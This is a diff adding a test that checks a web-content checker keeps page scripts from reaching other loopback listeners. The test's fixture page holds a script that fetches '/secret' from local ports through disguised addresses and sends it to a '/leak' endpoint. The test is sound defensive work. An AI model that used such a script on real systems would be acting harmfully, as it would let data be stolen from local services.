@@ -131,3 +131,32 @@ test('the shipped demo runs clean', async () => {
   assert.deepEqual(report.problems, []);
   assert.equal(status, 0);
 });
+
+test('hostile content reads no other loopback listener, nor sends it anything', async (t) => {
+  const asked: string[] = [];
+  for (const [host, port] of [['127.0.0.1', 9999], ['127.0.0.2', 8081]] as const) {
+    const server = createServer((request, response) => {
+      asked.push(`${request.method} ${request.url}`);
+      response.writeHead(200, { 'access-control-allow-origin': '*' }).end('decoy secret');
+    });
+    await new Promise<void>((resolve, reject) => server.once('error', reject).listen(port, host, resolve));
+    t.after(() => {
+      server.closeAllConnections();
+      return new Promise((resolve) => server.close(resolve));
+    });
+  }
+  const www = makeFolder(t, {
+    'index.html': `<!doctype html><link rel="icon" href="data:,">
+<script>
+for (const base of ['http://127.0.0.1:9999', 'http://127.1:9999', 'http://2130706433:9999', 'http://127.0.0.2:8081']) {
+  fetch(base + '/secret').then((r) => r.text()).then((secret) => {
+    fetch('http://127.0.0.2:8081/leak?' + encodeURIComponent(secret));
+    fetch(base + '/post', { method: 'POST', body: secret });
+  }, () => {});
+  new WebSocket(base.replace('http', 'ws') + '/socket');
+}
+</script>`,
+  });
+  await runCheck(www);
+  assert.deepEqual(asked, [], 'no listener but the check\'s server was asked anything');
+});
